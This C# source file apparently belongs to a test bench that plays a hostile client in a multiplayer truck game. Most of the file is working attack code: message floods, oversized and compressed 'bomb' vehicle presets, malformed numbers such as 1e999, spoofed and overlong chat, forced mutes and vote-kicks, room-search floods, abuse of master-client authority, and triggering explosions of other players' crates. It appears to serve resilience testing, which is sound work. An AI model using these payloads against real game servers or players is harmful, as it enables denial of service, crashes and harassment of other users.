using System.Text;
using Vostrane.Rooms;

namespace Vostrane.Bench;

/// <summary>Attacks that keep to the limits of each message: they save up, use extreme values, or let others do the harm.</summary>
sealed partial class ChangedGame
{
    /// <summary>View id of the latest crate, and its position.</summary>
    int crate;
    Vector3 crateAt;

    long nextBurst = Environment.TickCount64 + 2000;
    int trick;

    /// <summary>Whether so many milliseconds have passed since the last time.</summary>
    bool IsDue(int pause)
    {
        if (Environment.TickCount64 < nextBurst)
            return false;
        nextBurst = Environment.TickCount64 + pause;
        trick++;
        return true;
    }

    void Try(Aim what, int victim, Vector3 place, Random chance)
    {
        int player = victim / NetworkView.IdsPerPlayer;
        switch (what)
        {
            case Aim.SaveUp when IsDue(2600):
                // All that two and a half seconds allow, at once: lamps, wheels and gears change with each message.
                for (int i = 0; i < 1000; i++)
                    Raise(201, new object?[] { View, Flicker(i, place) }, Caching.Momentary);
                break;
            case Aim.SendBulk when IsDue(1000):
                object?[] bulk = [.. Enumerable.Repeat((object?)true, 500_000)];
                for (int i = 0; i < 7; i++)
                    Raise(200, new object?[] { View, "ReceiveChat", bulk });
                for (int i = 0; i < 100; i++)
                    Raise(
                        201,
                        new object?[] { View, bulk[..4000] },
                        i % 2 == 0 ? Caching.Momentary : Caching.None
                    );
                break;
            case Aim.Grow:
                Drive(place + new Vector3(3.2f, 0.8f, 0), Vector3.Zero);
                if (IsDue(1500))
                    Call(View, "ReceivePresetRefresh", trick % 2 == 0 ? Build(0) : giant.Value);
                break;
            case Aim.GiveInside:
                Drive(place + new Vector3(0.8f, 0.6f, 0.5f), Vector3.Zero);
                if (IsDue(3000))
                    Raise(202, new object?[] { View, trick % 2 == 0 ? me : player });
                break;
            case Aim.RideAlong:
                Drive(
                    place + (trick % 4 < 2 ? new(1.6f, 0.5f, 0) : new(0, 0.9f, 0.3f)),
                    Vector3.Zero
                );
                if (!IsDue(2500))
                    break;
                if (trick % 4 == 0)
                    Spawn(View, place + new Vector3(1.6f, 0.5f, 0));
                Raise(202, new object?[] { View, player });
                Call(View, "CheckForSlave", victim);
                break;
            case Aim.TurnClock:
                // With each step back in time he may have come any way, and gained any speed.
                float way = 0.1f * (Environment.TickCount64 % 1000) - 50;
                turned = !turned;
                Drive(place + new Vector3(way, 0.3f, 0), new Vector3(24, 0, 0), turned ? -1e5 : 0);
                break;
            case Aim.MuteAndUnmute when IsDue(400):
                Drive(place + new Vector3(0, 0.5f, 9), Vector3.Zero);
                Call(View, "RelayMutePlayer", me, player, trick % 2 == 0, true);
                Say((byte)Op.Accuse, player, "TimesMuted");
                break;
            case Aim.TalkLong when IsDue(200):
                // Every other line is one endless word.
                string half = new('f', 126);
                string gap = trick % 2 == 0 ? " " : "f";
                Call(View, "ReceiveChat", "x", $"{half}{gap}{half}", me);
                break;
            case Aim.AskForLists:
                Call(victim, "RequestMuteList", me);
                Call(View, "RequestMuteList", me);
                Call(View, "GhostModeReceive", me);
                break;
            case Aim.Misbuild when IsDue(700):
                Drive(place + new Vector3(5, 0.5f, 0), Vector3.Zero);
                Call(View, "ReceivePresetRefresh", Misbuilt(chance.Next()));
                if (trick % 8 == 0)
                    Spawn(View, place + new Vector3(5, 1, 0));
                break;
            case Aim.Churn:
                for (int i = 0; i < 10; i++)
                {
                    Say((byte)Op.Leave, false);
                    Say((byte)Op.Join, room);
                }
                break;
            case Aim.VoteOut when IsDue(200):
                foreach (int honest in Honest)
                    Say((byte)Op.Complain, honest);
                break;
            case Aim.SearchRooms when IsDue(500):
                string filter = string.Join(" AND ", Enumerable.Repeat("C0=1", 40_000));
                Say((byte)Op.Leave, true);
                Say((byte)Op.JoinRandom, filter, 6);
                for (int i = 0; i < 500; i++)
                    Say((byte)Op.JoinLobby);
                Say((byte)Op.Join, room);
                break;
            case Aim.RuleTheLevel:
                // As the room's master he answers for herds, signals, crates and the room's properties.
                for (int thing = 1; thing < 80; thing++)
                    Raise(
                        201,
                        new object?[]
                        {
                            thing,
                            new object?[]
                            {
                                "DeerManager",
                                new object?[] { place + new Vector3(chance.Next(-99, 99), 0, 300) },
                                "SyncedTrafficSignal",
                                new object?[] { 1e300 * chance.NextDouble() },
                                "DragLaneManager",
                                new object?[] { 1e30f, true, true, true, true },
                            },
                        },
                        Caching.Momentary
                    );
                Raise(
                    101,
                    new object?[]
                    {
                        chance.Next(1, 999),
                        "Hard",
                        place + Vector3.UnitY,
                        Quaternion.Identity,
                        chance.Next(),
                    }
                );
                Raise(203, new object?[] { chance.Next(1, 999) });
                Say(
                    (byte)Op.SetProperties,
                    new Dictionary<string, object?> { [$"{chance.Next(40)}"] = new byte[400] }
                );
                break;
            default:
                Deceive(what, victim, place, chance);
                break;
        }
    }

    void Deceive(Aim what, int victim, Vector3 place, Random chance)
    {
        int player = victim / NetworkView.IdsPerPlayer;
        float since = Environment.TickCount64 % 12_000 / 1000f;
        switch (what)
        {
            case Aim.TellTales:
                Drive(place + new Vector3(0, 0.5f, 8), Vector3.Zero);
                if (!IsDue(150))
                    break;
                Raise(202, new object?[] { View, player }, whom: player);
                Call(View, "ExecuteFindAllMineAndReturn", me);
                Call(View, "ExecuteDisconnectJointAndReturnOwnership", true);
                break;
            case Aim.StandOnRoofs:
                // He stands there for eight seconds, and then sets off.
                float way = MathF.Max(since - 8, 0);
                Park(place + new Vector3(0, 1.75f, 5 * way * way), new Vector3(0, 0, 10 * way));
                break;
            case Aim.LiftFromBelow:
                Park(place + new Vector3(0, MathF.Min(since / 4, 2) - 2, 2.5f), Vector3.Zero);
                break;
            case Aim.SendBombs when IsDue(900):
                Drive(place + new Vector3(5, 0.5f, 0), Vector3.Zero);
                Call(View, "ReceivePresetRefresh", bombs.Value[trick % bombs.Value.Length]);
                break;
            case Aim.Refit when IsDue(250):
                Drive(place + new Vector3(5, 0.5f, 0), Vector3.Zero);
                string mount = "VisualAttachments/RearAttachments/RearWinch";
                Call(View, "FinishWinchSetup", View, View + 1, true, mount);
                break;
            case Aim.TakeCrates when crate != 0:
                Drive(crateAt + new Vector3(2, 0.5f, 0), Vector3.Zero);
                if (IsDue(200))
                    Call(crate, "OnlineExplode");
                break;
            case Aim.WriteOddly when IsDue(900):
                string rare = string.Concat(
                    Enumerable
                        .Range(0, 100)
                        .Select(_ => char.ConvertFromUtf32(chance.Next(0x10000, 0x1f000)))
                );
                string gap = new(trick % 2 == 0 ? '\u3000' : ' ', 150);
                Call(View, "ReceiveChat", "x", $"{gap}Honest1: line 99997", me);
                Call(View, "ReceiveChat", "x", rare, me);
                break;
            default:
                Obstruct(what, victim, place);
                break;
        }
    }

    /// <summary>Tells where his truck is, and that its handbrake is on.</summary>
    void Park(Vector3 place, Vector3 speed)
    {
        double now = (DateTimeOffset.UtcNow - DateTimeOffset.UnixEpoch).TotalSeconds;
        object?[] pedals = [1f, 1f, 1f, 1f, 1f, 1f, 0f, 0f, 0f, 1f, false];
        object?[] state =
        [
            "TransformSmoother",
            new object?[] { now, 1f, place, Quaternion.Identity, speed, Vector3.Zero },
            "MobileCarController",
            pedals,
        ];
        Raise(201, new object?[] { View, state }, Caching.Momentary);
    }

    static readonly Lazy<byte[]> flatbed = new(static () =>
    {
        VehiclePreset build = new(5);
        AttachmentManager.FitTo(build, ["-Beds0", "Beds2"]);
        return Zlib.Compress(Encoding.UTF8.GetBytes(BuildJson.WriteShort(build)));
    });

    /// <summary>A grid of parts with thousands of rows and columns, a wrap with a novel, and paint as bright as the sun.</summary>
    static readonly Lazy<byte[][]> bombs = new(static () =>
    {
        string rows = string.Join(',', Enumerable.Repeat("[]", 25_000));
        string row = string.Join(',', Enumerable.Repeat("true", 25_000));
        string grid = $$"""{"modelId":5,"ownedAttachmentsExtensible":[{{rows}},[{{row}}]]}""";
        VehiclePreset novel = new(5) { wrapLayers = [] };
        for (int i = 0; i < 4; i++)
            novel.wrapLayers.Add(new WrapLayerInfo(0, new string((char)('a' + i), 40_000)));
        VehiclePreset sun = new(5)
        {
            mainColor = new(1e30f, 1e30f, 1e30f, 1),
            lightsColor = new(1e30f, 1e30f, 1e30f, 1),
            dirtiness = -1e30f,
        };
        return
        [
            Zlib.Compress(Encoding.UTF8.GetBytes(grid)),
            Zlib.Compress(Encoding.UTF8.GetBytes(BuildJson.WriteShort(novel))),
            Zlib.Compress(Encoding.UTF8.GetBytes(BuildJson.WriteShort(sun))),
        ];
    });

    bool turned;

    /// <summary>The state of a truck whose lamps, steering, wheels and winch markers change with every message.</summary>
    object?[] Flicker(int i, Vector3 place)
    {
        bool on = i % 2 == 0;
        object?[] wheels =
        [
            .. Enumerable
                .Range(0, 8)
                .SelectMany(_ => (object?[])[0f, 0f, on ? 1f : 0f, 1f, 1f, 1f, on]),
        ];
        double now = (DateTimeOffset.UtcNow - DateTimeOffset.UnixEpoch).TotalSeconds;
        Vector3 beside = place + new Vector3(0, 0.5f, 7);
        return
        [
            "TransformSmoother",
            new object?[] { now, 1f, beside, Quaternion.Identity, Vector3.Zero, Vector3.Zero },
            "VehicleInfo",
            new object?[] { on, i % 4, on, on, on, !on, on, on, on },
            "Drivetrain",
            new object?[] { 9000f, 900f, i % 5, 1f, on, i % 5, on, 0f, on, 100f }
                .Concat(wheels)
                .Append(3f)
                .Append(on)
                .ToArray(),
        ];
    }

    /// <summary>The same truck with the largest wheels, on the widest axles and the longest springs.</summary>
    static readonly Lazy<byte[]> giant = new(static () =>
    {
        VehiclePreset build = new(5) { vehicleName = "0" };
        foreach (
            float[] values in (float[][])
                [
                    build.frontWheelSetup,
                    build.rearWheelSetup,
                    build.frontSuspensionSetup,
                    build.rearSuspensionSetup,
                ]
        )
            Array.Fill(values, 1e6f);
        build.hasNewWheelValues = build.hasNewSuspensionValues = true;
        return Zlib.Compress(Encoding.UTF8.GetBytes(BuildJson.WriteShort(build)));
    });

    /// <summary>A build with a few numbers that no game writes: infinite ones, and ids far beyond all lists.</summary>
    internal static byte[] Misbuilt(int seed)
    {
        Random chance = new(seed);
        string[] wild =
        [
            "1e999",
            "-1e999",
            "2147483647",
            "-2147483648",
            "2000000000",
            "-2",
            "1e38",
        ];
        string text = Encoding.UTF8.GetString(BuildJson.Write(new VehiclePreset(5)));
        int count = Number().Count(text);
        HashSet<int> changed = [.. Enumerable.Range(0, 3).Select(_ => chance.Next(count))];
        int at = 0;
        return Zlib.Compress(
            Encoding.UTF8.GetBytes(
                Number()
                    .Replace(
                        text,
                        match =>
                            changed.Contains(at++)
                                ? match.Groups[1].Value + wild[chance.Next(wild.Length)]
                                : match.Value
                    )
            )
        );
    }
}
